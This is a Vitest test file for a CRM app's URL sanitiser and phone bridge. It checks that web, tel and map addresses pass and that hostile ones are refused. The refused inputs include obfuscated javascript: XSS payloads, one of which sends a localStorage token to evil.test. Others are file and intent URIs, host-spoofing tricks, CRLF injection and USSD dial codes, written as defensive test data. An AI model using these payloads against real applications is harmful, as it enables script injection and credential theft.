import { afterEach, describe, expect, it, vi } from 'vitest'
import { isSafeExternalUrl, safeAppTarget, safeExternalUrl, telHref } from './safeUrl'

describe('safeExternalUrl: addresses that may leave the app', () => {
  it.each([
    'https://crm.example.com/customer/1?x=1#top',
    'http://www.example.cn',
    'HTTPS://Example.COM/path',
    'https://10.0.0.8:8443/a',
    'tel:4008001234',
    'tel:+8613800000001',
    'tel:4008001234%232',
    'tel:13800000001,,123',
    'baidumap://map/direction?destination=31.2,121.4&coord_type=bd09ll&src=andr.orvane.crm',
    'iosamap://navi?sourceApplication=com.orvane.crm&lat=31.2&lon=121.4&dev=0',
    'androidamap://navi?sourceApplication=com.orvane.crm&lat=31.2&lon=121.4&dev=0',
  ])('passes %s unchanged', (url) => {
    expect(safeExternalUrl(url)).toBe(url)
  })

  it('keeps each kind to its own schemes', () => {
    expect(isSafeExternalUrl('tel:10086', ['web'])).toBe(false)
    expect(isSafeExternalUrl('https://example.com', ['tel'])).toBe(false)
    expect(isSafeExternalUrl('baidumap://map', ['web', 'tel'])).toBe(false)
  })
})

describe('safeExternalUrl: hostile addresses are refused', () => {
  it.each([
    // script schemes in every disguise
    'javascript:alert(1)',
    'JavaScript:alert(1)',
    'JAVASCRIPT:alert(document.cookie)',
    'jAvAsCrIpT:fetch("//evil.test?"+localStorage.token)',
    ' javascript:alert(1)',
    'java\tscript:alert(1)',
    'java\nscript:alert(1)',
    'java\rscript:alert(1)',
    'javascript\t:alert(1)',
    '\u0000javascript:alert(1)',
    'java\u200bscript:alert(1)',
    '\ufeffjavascript:alert(1)',
    'javascript&#58;alert(1)',
    'javascript&colon;alert(1)',
    '&#106;avascript:alert(1)',
    '&#x6A;avascript:alert(1)',
    'jav&#x09;ascript:alert(1)',
    'javascript%3Aalert(1)',
    'vbscript:msgbox(1)',
    'livescript:alert(1)',
    // other schemes
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'DATA:text/html,<script>alert(1)</script>',
    'file:///etc/passwd',
    'FILE://localhost/sdcard/secret.db',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'intent:#Intent;action=android.settings.SETTINGS;end',
    'content://com.android.contacts/contacts',
    'ftp://example.com/a',
    'blob:https://example.com/1234',
    'about:blank',
    'sms:10086?body=x',
    'mailto:a@example.com',
    'weixin://dl/business',
    'geo:31.2,121.4',
    // http in forms that browsers read differently than people do
    'https:evil.test',
    'https:/evil.test',
    '//evil.test/a',
    'https://crm.example.com@evil.test/',
    'https://@evil.test/',
    'https://user:pass@crm.example.com/',
    'https://crm.example.com\\@evil.test/',
    'https:\\\\evil.test',
    'https://xn--exmple-cua.com/',
    'https://еxample.com/',
    'https://example.com%2F@evil.test',
    'https://',
    'https:// example.com',
    'https://example.com/\u202egnp.exe',
    // dial and map addresses carrying more than a number or a route
    'tel:10086;phone-context=javascript:alert(1)',
    'tel:+86 138',
    'tel:*21*13800000001#',
    'tel:',
    'tel:1%0a2',
    'baidumap://map/direction?x=javascript:alert(1)',
    'iosamap://navi?x="><script>',
    'androidamap://navi%0d%0aHost:evil',
    'amapuri://route',
    'baidumap:map',
    '',
    'relative/path',
  ])('refuses %j', (url) => {
    expect(safeExternalUrl(url)).toBeUndefined()
  })

  it.each([[undefined], [null], [42], [{ href: 'https://example.com' }], ['x'.repeat(3000)]])(
    'refuses a value that is no address: %j',
    (value) => {
      expect(isSafeExternalUrl(value)).toBe(false)
    },
  )
})

describe('telHref', () => {
  it.each([
    ['400-800-1234', 'tel:4008001234'],
    ['138 0000 0001', 'tel:13800000001'],
    ['+86 (138) 0000-0001', 'tel:+8613800000001'],
    ['010.6552.8888', 'tel:01065528888'],
    [13800000001, 'tel:13800000001'],
    // extensions, pauses and waits dial as written
    ['400-800-1234#2', 'tel:4008001234%232'],
    ['13800000001,,123', 'tel:13800000001,,123'],
    ['010-65528888;806', 'tel:01065528888;806'],
    ['95555*1*2', 'tel:95555*1*2'],
  ])('dials %j as %s', (number, href) => {
    expect(telHref(number)).toBe(href)
  })

  it.each([
    '',
    '---',
    'javascript:alert()',
    'javascript:__x=1',
    '<img src=x onerror=__x=8>',
    '138"><script>',
    '139-0000 1111"x',
    '*21*10086#',
    '#31#13800000001',
    '+',
    '86+138',
    '13800000001;ext=1',
    '138\u200b00000001',
    '1'.repeat(21),
    undefined,
    null,
  ])('dials nothing for %j', (number) => {
    expect(telHref(number)).toBeUndefined()
  })
})

describe('the phone bridge refuses hostile addresses', () => {
  const host = window as unknown as Record<string, unknown>
  const realOpen = window.open
  afterEach(() => {
    delete host.cordova
    delete host.startApp
    window.open = realOpen
  })

  it('opens only web pages in the in-app browser', async () => {
    const open = vi.fn()
    host.cordova = { InAppBrowser: { open } }
    const { createNativeBridge } = await import('@/shell/device/native')
    createNativeBridge().routeWindowOpen()
    window.open('javascript:alert(1)', '_system')
    window.open('file:///sdcard/a', '_blank')
    window.open('https://example.com/a', '_system')
    expect(open.mock.calls).toEqual([['https://example.com/a', '_system', undefined]])
  })

  it.each([
    [{ package: 'com.baidu.BaiduMap', uri: 'baidumap://map/direction?destination=1,2' }, true],
    [{ scheme: 'iosamap://' }, true],
    [{ package: 'com.evil', uri: 'intent://x#Intent;end' }, false],
    [{ scheme: 'javascript:alert(1)//' }, false],
  ])('starts another app with %j: %s', async (target, started) => {
    const start = vi.fn((ok: () => void) => ok())
    host.cordova = {}
    host.startApp = { set: () => ({ start, check: vi.fn() }) }
    const { createNativeBridge } = await import('@/shell/device/native')
    const { OfflineBridge } = await import('@/shell/device/offline')
    const offline = new OfflineBridge()
    const runs = [createNativeBridge().apps.start(target), offline.apps.start(target)]
    for (const run of runs) {
      if (started) await expect(run).resolves.toBeUndefined()
      else await expect(run).rejects.toThrow('address refused')
    }
    expect(start).toHaveBeenCalledTimes(started ? 1 : 0)
    expect(safeAppTarget(target)).toBe(started)
  })
})
